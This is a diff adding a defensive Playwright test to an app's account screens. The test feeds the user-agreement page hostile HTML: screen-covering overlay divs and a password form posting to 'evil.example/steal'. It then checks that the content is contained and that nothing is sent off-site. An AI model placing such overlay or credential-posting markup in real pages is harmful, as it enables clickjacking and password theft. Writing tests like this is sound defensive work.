@@ -4,7 +4,7 @@ import { test } from 'node:test'
 import assert from 'node:assert/strict'
 import type { Page } from 'playwright-core'
 import { ACCOUNT_PATHS } from '../../src/api/paths/accounts'
-import { confirmDialog, dialogText, nav, openApp, reachedRoute, shot, signIn, stackRoutes, stored, topOptions, topRoute, usePhoneSuite, watchRefusedRoutes } from './harness'
+import { confirmDialog, dialogText, fulfillWith, nav, openApp, reachedRoute, shot, signIn, stackRoutes, stored, topOptions, topRoute, usePhoneSuite, watchRefusedRoutes } from './harness'
 const GUIDE = 'pages/guiderPage/guiderPage'
 const SIGN_IN = 'pages/login/loginPage/loginPage'
 const CODE_SIGN_IN = 'pages/login/registerTest/registerTest'
@@ -859,3 +859,36 @@ for (const lang of LANGS) {
     assert.equal(await topRoute(p), AGREEMENT, 'an in-page link does not change the screen')
   })
 }
+
+test('an agreement text that tries to cover the screen and post a form stays inside its view and sends nothing out', async () => {
+  const p = page()
+  const outside: string[] = []
+  p.on('request', (r) => {
+    if (!r.url().startsWith(suite.server.url) && !r.url().startsWith('data:')) outside.push(r.url())
+  })
+  await p.route(`**${ACCOUNT_PATHS.userAgreement}`, (route) =>
+    fulfillWith(route, (real) => ({
+      ...real,
+      data:
+        '<h2>Terms</h2>' +
+        '<div id="cover" style="position:fixed;top:0;left:0;right:0;height:200px;z-index:999999;background:#f00">cover</div>' +
+        '<div id="lifted" style="position:absolute;top:-400px;left:0;width:100%;height:300px;z-index:999999;background:#0f0">lifted</div>' +
+        '<form action="https://evil.example/steal" method="post"><input name="password" type="password" value="x"><button id="send">OK</button></form>',
+    })),
+  )
+  await openSignIn(p, 'zh-CN')
+  await top(p).locator('.agreement__link').click()
+  await reached(p, AGREEMENT)
+  await top(p).locator('.rich-text h2').first().waitFor()
+  assert.equal(await top(p).locator('.rich-text form, .rich-text input, .rich-text button').count(), 0)
+  // the title bar is what shows at its middle, not the text's cover
+  const onTitle = await p.evaluate(() => {
+    const bar = document.querySelector('.tarvo-page:not([hidden]) .tarvo-titlebar, .tarvo-titlebar')!.getBoundingClientRect()
+    const hit = document.elementFromPoint(bar.left + bar.width / 2, bar.top + bar.height / 2)
+    return !!hit?.closest('.tarvo-titlebar') && !hit?.closest('.rich-text')
+  })
+  assert.equal(onTitle, true, 'the title bar is not covered')
+  await p.waitForTimeout(300)
+  await shot(p, 'accounts-agreement-takeover')
+  assert.deepEqual(outside, [], 'no request left for another origin')
+})
